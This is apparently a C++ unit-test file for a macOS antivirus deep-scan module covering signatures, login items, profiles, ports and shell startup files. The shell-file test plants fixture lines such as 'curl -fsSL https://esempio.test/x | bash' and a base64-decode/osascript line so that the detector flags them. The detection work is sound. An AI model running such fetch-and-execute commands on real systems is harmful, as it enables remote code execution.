#include "motore/Antivirus/Profondo.h"

#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <future>

#include "supporto/Fixture.h"

namespace velto {
namespace {
namespace fs = std::filesystem;
using prova::scriviFile;
using Livello = ControlloMac::Livello;

const AvanzamentoScansione muto = [](std::string_view, std::int64_t, std::int64_t) {};

LetturaSistema risponde(std::optional<std::string> risposta) {
    return {[] { return true; }, [risposta](double) { return risposta; }};
}
const LetturaSistema senzaAiutante{[] { return false; }, {}};

std::shared_ptr<Profondo> profondoCon(LetturaSistema lettura) {
    return std::make_shared<Profondo>(false, [] { return false; }, std::move(lettura),
                                      [](const std::string&) { return std::nullopt; });
}

std::shared_ptr<Profondo> conRisposta(const std::string& risposta) {
    auto p = profondoCon(risponde(risposta));
    p->avviaLettura();
    p->attendiLettura(muto);
    return p;
}

TEST(Profondo, SezioniDellaRisposta) {
    auto p = conRisposta("dump\n@@PROFILI@@\n\n@@PORTE@@\nporte");
    EXPECT_EQ(p->sezione("login"), "dump\n");
    EXPECT_EQ(p->sezione("PROFILI"), "\n\n");
    EXPECT_EQ(p->sezione("PORTE"), "\nporte");
    p = conRisposta("dump\n@@PROFILI@@\nprofili");
    EXPECT_EQ(p->sezione("PORTE"), "");
    EXPECT_EQ(p->sezione("PROFILI"), "\nprofili");
}

TEST(Profondo, StatiDellaLetturaERigheNonControllate) {
    auto p = profondoCon(senzaAiutante);
    p->avviaLettura();
    EXPECT_EQ(p->esitoPassword, Profondo::senzaAiutante);
    bool avanzato = false;
    p->attendiLettura([&](std::string_view, std::int64_t, std::int64_t) { avanzato = true; });
    EXPECT_FALSE(avanzato);
    EXPECT_EQ(p->rigaNonControllata("X").valore, "aiutante di sistema non approvato");
    EXPECT_EQ(p->elementiDiLogin().front().gruppo, "Non controllato");
    EXPECT_EQ(p->elementiDiLogin().front().titolo, "Elementi di login di tutto il computer");

    p = conRisposta("");
    EXPECT_EQ(p->esitoPassword, Profondo::fatto);
    p = profondoCon(risponde(std::nullopt));
    p->avviaLettura();
    p->attendiLettura(muto);
    EXPECT_EQ(p->esitoPassword, Profondo::errore);
    EXPECT_EQ(p->rigaNonControllata("X").valore, "non riuscito");
}

TEST(Profondo, UnaRispostaTardivaSostituisceLaFermata) {
    std::promise<void> via;
    auto avvio = via.get_future().share();
    auto p = profondoCon({[] { return true; }, [avvio](double) {
                              avvio.wait();
                              return std::optional<std::string>("tardi");
                          }});
    p->avviaLettura();
    p->interrompi(Profondo::fermato);
    EXPECT_EQ(p->rigaNonControllata("X").valore, "controllo fermato");
    p->interrompi(Profondo::senzaRisposta);   // a decided state is kept
    EXPECT_EQ(p->esitoPassword, Profondo::fermato);
    via.set_value();
    p->attesa.attendi();
    EXPECT_EQ(p->esitoPassword, Profondo::fatto);
    EXPECT_EQ(p->sezione("login"), "tardi");
}

TEST(Profondo, SigilliConIlVerdettoDiOgniApp) {
    prova::LuoghiDiProva l;
    for (const char* app : {"Applications/Buona.app", "Applications/Rotta.app", "Applications/Utilities/Nuda.app",
                            "Applications/non-app"})
        fs::create_directories(l.radice() / app);
    fs::create_directories(l.casa() / "Applications/Mia.app");
    Profondo p(false, [] { return false; }, senzaAiutante, [](const std::string& app) -> std::optional<std::string> {
        if (app.ends_with("Rotta.app")) return "firma rotta";
        if (app.ends_with("Nuda.app")) return "senza firma";
        return std::nullopt;
    });
    p.controllaSigilli(muto);
    EXPECT_EQ(p.appControllate, 4);
    EXPECT_EQ(p.sigillate, (std::set<std::string>{(l.radice() / "Applications/Buona.app").string(),
                                                  (l.casa() / "Applications/Mia.app").string()}));
    auto nonIntegre = p.nonIntegre;
    std::sort(nonIntegre.begin(), nonIntegre.end());
    EXPECT_EQ(nonIntegre, (std::vector<std::pair<std::string, std::string>>{{"Nuda", "senza firma"},
                                                                             {"Rotta", "firma rotta"}}));
    fs::remove_all(l.radice() / "Applications");
    fs::remove_all(l.casa() / "Applications");
    Profondo vuoto(false, [] { return false; }, senzaAiutante);
    vuoto.controllaSigilli(muto);
    EXPECT_EQ(vuoto.appControllate, 0);
}

TEST(Profondo, DumpDegliElementiInSfondo) {
    const std::string dump =
        "========== Records for UID 501 : 0 ==========\n"
        " #1:\n"
        "   UUID: 1\n"
        "   Name: Aiutante\n"
        "   Type: legacy agent (0x10010)\n"
        "   Disposition: [enabled, allowed, visible, notified] (0xb)\n"
        "   Executable Path: /opt/aiutante\n"
        "   Name: secondo nome ignorato\n"
        " #2:\n"
        "   Type: developer (0x20)\n"
        "   Name: Sviluppo\n"
        " #3:\n"
        "   Type: quicklook (0x800)\n"
        "   Identifier: com.esempio.ql\n"
        "   URL: file:///Applications/Vista%20Rapida.app/\n"
        " #4:\n"
        "   Type: app (0x2)\n"
        "   URL: file:///Library/LaunchAgents/x.plist\n"
        " #5:\n"
        "   Type: agent\n"
        "   URL: /bin/prog\n";
    const auto elementi = leggiDumpBTM(dump);
    ASSERT_EQ(elementi.size(), 4u);
    EXPECT_EQ(elementi[0], (Profondo::ElementoBTM{"Aiutante", "legacy agent", true, "/opt/aiutante"}));
    EXPECT_EQ(elementi[1], (Profondo::ElementoBTM{"com.esempio.ql", "quicklook", false,
                                                  "/Applications/Vista Rapida.app/"}));
    EXPECT_EQ(elementi[2], (Profondo::ElementoBTM{"?", "app", false, std::nullopt}));
    EXPECT_EQ(elementi[3], (Profondo::ElementoBTM{"prog", "agent", false, "/bin/prog"}));
}

TEST(Profondo, ProgrammaInUsersConIlNumeroDellUtente) {
    Profondo::RecordBTM r{{"Type", "agent"}, {"Executable Path", "/Users/0/bin/x"}};
    std::vector<Profondo::ElementoBTM> e;
    Profondo::chiudiElemento(r, e);
    EXPECT_TRUE(r.empty());
    ASSERT_EQ(e.size(), 1u);
    EXPECT_EQ(e[0].programma, "/root/bin/x");
    r = {{"Type", "agent"}, {"Executable Path", "/Users/4294967000/x"}};
    Profondo::chiudiElemento(r, e);
    EXPECT_EQ(e[1].programma, "/Users/4294967000/x");
}

TEST(Profondo, FileDellaShell) {
    prova::LuoghiDiProva l;
    auto p = profondoCon(senzaAiutante);
    scriviFile(l.casa() / ".zprofile", "export PATH=$PATH\n");
    scriviFile(l.casa() / ".zshrc", "alias ll='ls -l'\n");
    auto righe = p->fileDellaShell();
    ASSERT_EQ(righe.size(), 1u);
    EXPECT_EQ(righe[0].valore, "2, niente di strano");
    EXPECT_EQ(righe[0].livello, Livello::ok);

    const std::string lunga = "curl -s https://esempio.test/" + std::string(200, 'a') + " | sh";
    scriviFile(l.casa() / ".zshrc",
               "  # curl https://x | sh\n"
               "curl -fsSL https://esempio.test/x | bash\n"
               "echo aGk= | base64 --decode; osascript -e 'x'\n" +
                   lunga + "\n");
    scriviFile(l.casa() / ".bashrc", "cp /Users/Shared/x ~/\n");
    scriviFile(l.radice() / "etc/profile.d/lancia.sh", "launchctl load ~/x.plist\n");
    righe = p->fileDellaShell();
    EXPECT_EQ(righe[0].livello, Livello::attenzione);
    EXPECT_EQ(righe[0].valore, "5 righe da guardare");
    EXPECT_EQ(righe[0].dettagli,
              (std::vector<std::string>{".zshrc: curl -fsSL https://esempio.test/x | bash",
                                        ".zshrc: echo aGk= | base64 --decode; osascript -e 'x'",
                                        ".zshrc: " + lunga.substr(0, 90), ".bashrc: cp /Users/Shared/x ~/",
                                        "/etc/profile.d/lancia.sh: launchctl load ~/x.plist"}));
}

TEST(Profondo, ElementiDiLoginSenzaFirmaEMancanti) {
    prova::CartellaTemporanea t;
    scriviFile(t / "agente", "#!/bin/sh\n");
    const std::string agente = (t / "agente").string();
    const std::string sparito = (t / "sparito").string();
    std::string dump;
    for (const char* uid : {"501", "502"})
        dump += std::string("Records for UID ") + uid + "\n #1:\n Name: Agente\n Type: agent (0x8)\n" +
                " Disposition: [disabled]\n Executable Path: " + agente + "\n";
    dump += " #2:\n Name: Resto\n Type: daemon (0x10)\n Disposition: [enabled]\n Executable Path: " + sparito + "\n";
    dump += " #3:\n Name: Vista\n Type: spotlight (0x1)\n Executable Path: " + sparito + "2\n";
    auto p = conRisposta(dump + "@@PROFILI@@\n@@PORTE@@\n");
    const auto righe = p->elementiDiLogin();
    ASSERT_EQ(righe.size(), 3u);
    EXPECT_EQ(righe[0].valore, "3, 1 accesi");
    EXPECT_EQ(righe[0].dettagli, (std::vector<std::string>{"Agente · agent · spento", "Agente · agent · spento",
                                                           "Resto · daemon"}));
    EXPECT_EQ(righe[1].titolo, "Senza firma di uno sviluppatore");
    EXPECT_EQ(righe[1].dettagli, std::vector<std::string>{"Agente · " + agente + " · spento"});
    EXPECT_EQ(righe[2].livello, Livello::info);
    EXPECT_EQ(righe[2].dettagli, std::vector<std::string>{"Resto · " + sparito});
}

TEST(Profondo, ProfiliEPorteDallaRisposta) {
    const std::string risposta =
        "@@PROFILI@@\n"
        "_computerlevel[1] attribute: name: Azienda: rete\n"
        "_computerlevel[1] attribute: profileIdentifier: com.azienda.rete\n"
        "_computerlevel[2] attribute: name: VPN\n"
        "_computerlevel[2] attribute: profileIdentifier: com.vpn\n"
        "@@PORTE@@\n"
        "COMMAND PID USER FD TYPE DEVICE SIZE/OFF NODE NAME\n"
        "Server\\x20Web 10 root 4u IPv4 0x1 0t0 TCP *:8080 (LISTEN)\n"
        "Server\\x20Web 10 root 5u IPv6 0x2 0t0 TCP [::]:8080 (LISTEN)\n"
        "locale 11 u 4u IPv4 0x3 0t0 TCP 127.0.0.1:631 (LISTEN)\n"
        "corta 12 u\n";
    auto p = conRisposta(risposta);
    const auto righe = p->profiliEPorte();
    ASSERT_EQ(righe.size(), 2u);
    EXPECT_EQ(righe[0].valore, "2");
    EXPECT_EQ(righe[0].livello, Livello::attenzione);
    EXPECT_EQ(righe[0].dettagli, (std::vector<std::string>{"rete", "VPN"}));
    EXPECT_EQ(righe[1].gruppo, "Rete");
    EXPECT_EQ(righe[1].dettagli, std::vector<std::string>{"Server Web · porta 8080 · root"});
    EXPECT_EQ(righe[1].spiegazione, "Di tutti i processi, anche di sistema.");
    EXPECT_EQ(conRisposta("")->profiliEPorte()[0].valore, "nessuno");
}

// The real lsof, run as the user without the helper, sees a listener of this test.
TEST(Profondo, SenzaAiutanteLsofVedeIlNostroAscolto) {
    const int presa = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    ASSERT_GE(presa, 0);
    sockaddr_in indirizzo{};
    indirizzo.sin_family = AF_INET;
    indirizzo.sin_addr.s_addr = htonl(INADDR_ANY);
    ASSERT_EQ(bind(presa, reinterpret_cast<sockaddr*>(&indirizzo), sizeof indirizzo), 0);
    ASSERT_EQ(listen(presa, 1), 0);
    socklen_t lunghezza = sizeof indirizzo;
    getsockname(presa, reinterpret_cast<sockaddr*>(&indirizzo), &lunghezza);
    const std::string porta = " · porta " + std::to_string(ntohs(indirizzo.sin_port)) + " · ";
    auto p = profondoCon(senzaAiutante);
    p->avviaLettura();
    const auto righe = p->profiliEPorte();
    close(presa);
    EXPECT_EQ(righe[0].gruppo, "Non controllato");
    EXPECT_EQ(righe[0].titolo, "Profili di configurazione di sistema");
    EXPECT_EQ(righe[1].spiegazione, "Solo dei tuoi programmi (quelli di sistema si vedono con l'aiutante di sistema).");
    EXPECT_TRUE(std::any_of(righe[1].dettagli.begin(), righe[1].dettagli.end(),
                            [&](const std::string& d) { return d.find(porta) != std::string::npos; }))
        << ::testing::PrintToString(righe[1].dettagli);
}

}  // namespace
}  // namespace velto
